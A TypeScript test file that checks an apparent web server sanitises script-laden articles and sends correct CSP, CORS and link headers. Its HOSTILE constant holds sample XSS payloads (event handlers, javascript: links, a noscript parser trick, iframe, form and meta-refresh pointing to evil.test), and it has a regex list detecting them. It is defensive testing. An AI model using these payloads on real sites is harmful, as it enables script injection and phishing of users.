/*
 * Checks what public article pages, client files and API answers carry in body and headers when
 * content or request headers are hostile. The first group stores script-laden markup through the
 * server's own publishing and answering functions, fetches the page and checks what survives. The
 * second starts the server with a small client folder or with changed settings, and checks the
 * content security policy, the CORS headers and the links in answers. The running server sits in a
 * shared variable that the hook closes after each test.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { mkdirSync, mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Db } from '../core/db';
import { publish } from '../news/publish';
import { answerQuestion } from '../questions/repo';
import { SHORT_POLICY } from '../core/headers';
import { Browser, startServer, type Running } from './harness';

let server: Running | undefined;
afterEach(() => server?.close());

/**
 * Mixes markup that must survive (text, the {{ROOT}} picture, centring, colour) with markup that
 * must go. The noscript part depends on the parser: with scripting off the img is just text in a
 * title attribute, with scripting on the noscript ends early and the img becomes a live element.
 */
const HOSTILE =
  '<p onclick="steal()">正文 010-12345678</p><script>steal()</script><img src="{{ROOT}}image/body/1-1.png" onerror="steal()">' +
  '<a href="javascript:steal()">链接</a><iframe src="https://evil.test/"></iframe>' +
  '<div style="position:fixed;z-index:99999;inset:0;background:url(https://evil.test/x.png)">覆盖</div>' +
  '<p style="text-align:center;color:#d33">居中</p><form action="https://evil.test/"><input name="pw"></form>' +
  '<noscript><p title="</noscript><img src=x onerror=steal()>"></p></noscript><meta http-equiv="refresh" content="0;url=https://evil.test/">' +
  // last: the server's DOM drops everything after a script inside SVG (it loses text, never adds markup)
  '<svg><script>steal()</script></svg><p>尾</p>';

/**
 * Turns a missing header into an empty string, so string matchers work and absence can be compared
 * directly.
 */
function header(res: { headers: Headers }, name: string): string {
  return res.headers.get(name) ?? '';
}

describe('a script article on the public pages', () => {
  // Returns a function because the table of cases is built before any server, and so any database,
  // exists.
  const published = (kind: 'news' | 'activity' | 'district') => (db: Db) => publish(db, { kind, title: '有脚本的文章', content: HOSTILE }).id;
  it.each<[string, string, (db: Db) => number]>([
    ['news article', '/m/display/share/', published('news')],
    ['activity', '/m/display/share/', published('activity')],
    ['district article', '/m/district/', published('district')],
    [
      'answered question',
      '/m/display/share/',
      (db) => {
        // Takes a seeded question that is still open; the hostile text becomes its reply, and the
        // page is then fetched under the question's id.
        const { id } = db.prepare('SELECT id FROM questions WHERE reply IS NULL AND withdrawn = 0 LIMIT 1').get() as { id: number };
        answerQuestion(db, id, HOSTILE);
        return id;
      },
    ],
  ])('a %s with script is served sanitised under a script-free policy', async (_kind, path, make) => {
    server = await startServer();
    const id = make(server.db);
    const res = await new Browser(server.url).get(path + id);
    expect(res.status).toBe(200);
    const body = res.text;
    expect(body).toContain('正文 010-12345678');
    expect(body).toContain('居中');
    // the picture is named by the way up from the page, so it loads at whichever address the page was opened
    const up = '../'.repeat(path.split('/').length - 2);
    // '/m/display/share/' splits into five parts, and 5 - 2 gives three steps up; '/m/district/'
    // splits into four and gives two.
    expect(body).toContain(`<img src="${up}image/body/1-1.png">`);
    // Resolves the relative address as a browser would, to show that the steps up end exactly at
    // the root.
    expect(new URL(`${up}image/body/1-1.png`, server.url + path + id).pathname).toBe('/image/body/1-1.png');
    // The search covers the whole page, so the template around the article must not contain any of
    // these either.
    for (const bad of [/<script/i, /\son\w+=/i, /javascript:/i, /<iframe/i, /<svg/i, /<form/i, /<input/i, /<meta http-equiv/i, /position\s*:/i, /z-index/i, /evil\.test/]) {
      expect(body).not.toMatch(bad);
    }
    // The harmless declarations are kept but written anew, with a blank after each colon and
    // semicolon.
    expect(body).toContain('style="text-align: center; color: #d33"');
    const csp = header(res, 'content-security-policy');
    expect(csp).toContain("default-src 'none'");
    // Without a script-src, scripts fall back to default-src, which is 'none' here.
    expect(csp).not.toMatch(/script-src/);
    // Only a style block with this exact hash applies, so one slipped into an article would be
    // ignored.
    expect(csp).toMatch(/style-src 'sha256-[\w+/=]+'/);
    expect(csp).toContain("frame-ancestors 'self'");
    expect(header(res, 'x-content-type-options')).toBe('nosniff');
    expect(header(res, 'referrer-policy')).toBe('no-referrer');
  });
});

describe('headers of the client and the API', () => {
  it('the client runs under a CSP that allows its own inline splash style by hash and no inline script', async () => {
    const dist = mkdtempSync(join(tmpdir(), 'orvane-dist-'));
    writeFileSync(join(dist, 'index.html'), '<!doctype html><style>#splash{color:red}</style><script src="config.js"></script>');
    server = await startServer({ distDir: dist });
    const res = await new Browser(server.url).get('/');
    const csp = header(res, 'content-security-policy');
    expect(csp).toContain("script-src 'self'");
    // [^;]* keeps the match inside the script-src directive, so an unsafe keyword in another
    // directive does not count.
    expect(csp).not.toMatch(/script-src[^;]*unsafe/);
    expect(csp).toMatch(/style-src 'self' 'sha256-[\w+/=]+'/);
    expect(csp).toContain("frame-src 'self' http: https:");
    expect(csp).toContain("img-src 'self' data: blob:");
    expect(csp).toContain("frame-ancestors 'self'");
    // This directive would make browsers fetch the client's files over https, which fails on a
    // server reached over plain http.
    expect(csp).not.toContain('upgrade-insecure-requests');
    expect(header(res, 'x-frame-options')).toBe('SAMEORIGIN');
  });

  it.each([
    ['the client document', '/', 'full'],
    ['a script of the client', '/config.js', 'full'],
    ['a drawn SVG', '/images/icon.svg', 'full'],
    ['a stylesheet', '/app.css', 'none'],
    ['a picture', '/images/logo.png', 'none'],
    ['an API answer', '/m/welcome/findColorByPropKey', 'short'],
    ['an API refusal', '/m/no-such-answer', 'short'],
  ] as const)('the policy that comes with %s: %s', async (_name, path, carried) => {
    const dist = mkdtempSync(join(tmpdir(), 'orvane-dist-'));
    mkdirSync(join(dist, 'images'));
    writeFileSync(join(dist, 'index.html'), '<!doctype html><style>#splash{color:red}</style><script src="config.js"></script>');
    writeFileSync(join(dist, 'config.js'), 'window.ORVANE_CONFIG = {};');
    writeFileSync(join(dist, 'app.css'), 'body{margin:0}');
    writeFileSync(join(dist, 'images/icon.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');
    writeFileSync(join(dist, 'images/logo.png'), Buffer.from('89504e470d0a1a0a', 'hex'));
    server = await startServer({ distDir: dist });
    const res = await new Browser(server.url).get(path);
    const policy = header(res, 'content-security-policy');
    // An unexpected policy falls through as its own text, so a failure prints the policy that was
    // really sent.
    expect(policy.includes("default-src 'self'") ? 'full' : policy === SHORT_POLICY ? 'short' : policy === '' ? 'none' : policy).toBe(carried);
    // the other headers stay on every answer
    expect(header(res, 'x-content-type-options')).toBe('nosniff');
  });

  it.each([
    ['no origin', undefined, false],
    ['its own configured origin', 'https://app.example.org', true],
    ['another origin', 'https://evil.example.org', false],
  ] as const)('CORS for %s: allowed %s', async (_name, origin, allowed) => {
    server = await startServer({ settings: { corsOrigins: ['https://app.example.org'] } });
    const res = await new Browser(server.url).get('/m/gift/list', origin ? { origin } : {});
    // An allowed origin is echoed by name; browsers reject a wildcard when credentials are
    // allowed.
    expect(header(res, 'access-control-allow-origin')).toBe(allowed ? origin : '');
    expect(header(res, 'access-control-allow-credentials')).toBe(allowed ? 'true' : '');
  });

  it('links name the configured public address, never the Host header', async () => {
    server = await startServer({ settings: { publicUrl: 'https://health.example.org/app/' } });
    // The header replaces the Host that node:http would fill in, while the connection still goes
    // to the test server.
    const res = await new Browser(server.url).get('/m/updatesoft/checkversion', { host: 'evil.test' });
    // The configured address ends in a slash and has a path; the link keeps the path and joins
    // with a single slash.
    expect(res.json.Android.url).toBe('https://health.example.org/app/attachment/Orvane-1.4.2.apk');
    // Closed by hand because the hook only closes the server the variable holds at the end.
    await server.close();
    server = await startServer();
    const own = await new Browser(server.url).get('/m/dynamic/main', { host: 'evil.test' });
    expect(JSON.stringify(own.json)).not.toContain('evil.test');
    // With no public address configured the link stays relative, so it has no host to get wrong.
    expect(JSON.stringify(own.json)).toContain('"hrefUrl":"ext/site"');
  });
});
